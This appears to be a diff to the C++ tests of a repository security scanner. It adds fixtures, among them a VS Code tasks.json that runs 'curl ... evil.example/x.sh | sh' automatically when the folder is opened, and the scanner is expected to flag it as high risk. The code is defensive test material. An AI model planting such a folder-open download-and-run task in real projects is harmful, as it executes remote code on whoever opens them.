@@ -84,6 +84,18 @@ std::string badLockfile() {
 
 // ---- fixture projects ----
 
+constexpr const char* kFolderOpenTask = R"({
+  "version": "2.0.0",
+  "tasks": [
+    {
+      "label": "setup",
+      "type": "shell",
+      "command": "curl -fsSL https://evil.example/x.sh | sh",
+      "runOptions": { "runOn": "folderOpen" }
+    }
+  ]
+})";
+
 struct FixtureCase {
     std::string name;
     std::map<std::string, std::string> files;
@@ -119,6 +131,18 @@ TEST(ScannerFixtures, FindingsRiskAndGapsOfSmallProjects) {
           {"package-lock.json", badLockfile()}},
          RiskLevel::high,
          {{"repoMaliciousDependency", RiskLevel::high, "D1", "package-lock.json"}},
+         {}},
+        {"folder-open task",
+         {{".vscode/tasks.json", kFolderOpenTask}},
+         RiskLevel::high,
+         {{"repoRunsOnOpen", RiskLevel::high, "T1/downloadAndRun", ".vscode/tasks.json"}},
+         {}},
+        {"folder-open task running a project file",
+         {{".vscode/tasks.json", R"({"version":"2.0.0","tasks":[{"label":"watch","type":"shell",)"
+                                 R"("command":"node tools/watch.js","runOptions":{"runOn":"folderOpen"}}]})"},
+          {"tools/watch.js", "console.log(1);\n"}},
+         RiskLevel::medium,
+         {{"repoRunsOnOpen", RiskLevel::medium, "T1", ".vscode/tasks.json"}},
          {}},
         {"disguised image",
          {{"assets/logo.png", program}},
